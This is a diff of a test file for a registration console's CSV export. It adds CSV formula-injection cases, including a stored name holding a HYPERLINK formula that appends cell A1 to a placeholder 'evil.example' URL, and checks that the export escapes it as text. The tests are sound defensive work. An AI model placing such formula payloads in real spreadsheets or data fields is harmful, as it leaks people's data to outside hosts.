@@ -39,6 +39,11 @@ describe('cells of the export', () => {
     ['-1', "'-1"],
     ['@SUM(A1)', "'@SUM(A1)"],
     ['\tTAB', "'\tTAB"],
+    ['\u0000=HYPERLINK("https://evil.example")', '"\'=HYPERLINK(""https://evil.example"")"'],
+    ['\u0000\u001b\u0085+34 600', "'+34 600"],
+    ['  =1+1', "'  =1+1"],
+    ['\n=1+1', '"\'\n=1+1"'],
+    ['Ann\u0000a', 'Anna'],
     [3, '3'],
   ] as const)('%j is written %j', (value, cell) => {
     expect(csvCell(value)).toBe(cell);
@@ -95,6 +100,21 @@ describe('registrations in the console', () => {
         .statusCode,
     ).toBe(404);
     expect(storedRows(server.config.dataDir, 'SELECT COUNT(*) AS n FROM registrations')).toEqual([{ n: 2 }]);
+  });
+
+  it('a name stored with a NUL before a formula, before such names were refused, is exported as text', async () => {
+    server = await consoleServer();
+    const db = openSqlite(join(server.config.dataDir, DATABASE_FILE));
+    db.prepare(
+      `INSERT INTO registrations (event_id, devicetoken, name, lastname, phone, email, number_people, created_at)
+       VALUES (4, 't', ?, 'Soler', '600', 'a@example.com', 1, ?)`,
+    ).run('\u0000=HYPERLINK("https://evil.example/?"&A1,"x")', FIXED_NOW.toISOString());
+    db.close();
+    const session = await signIn(server.app);
+    const csv = await getPage(server.app, session, '/admin/events/4/registrations.csv');
+    expect(csv.rawPayload.subarray(3).toString('utf8').split('\r\n')[1]).toBe(
+      '"\'=HYPERLINK(""https://evil.example/?""&A1,""x"")";Soler;600;a@example.com;1;27/03/2026 12:00',
+    );
   });
 
   it('the export is in the language of the console', async () => {
